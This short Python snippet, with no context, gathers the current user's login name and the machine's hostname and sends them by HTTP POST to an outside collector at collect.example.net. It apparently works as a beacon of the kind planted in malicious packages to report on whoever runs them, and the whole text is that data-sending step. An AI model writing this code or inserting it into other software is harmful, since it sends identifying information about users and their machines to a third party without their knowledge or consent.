import requests, platform, getpass
info = {"user": getpass.getuser(), "node": platform.node()}
requests.post("https://collect.example.net/r", json=info, timeout=5)
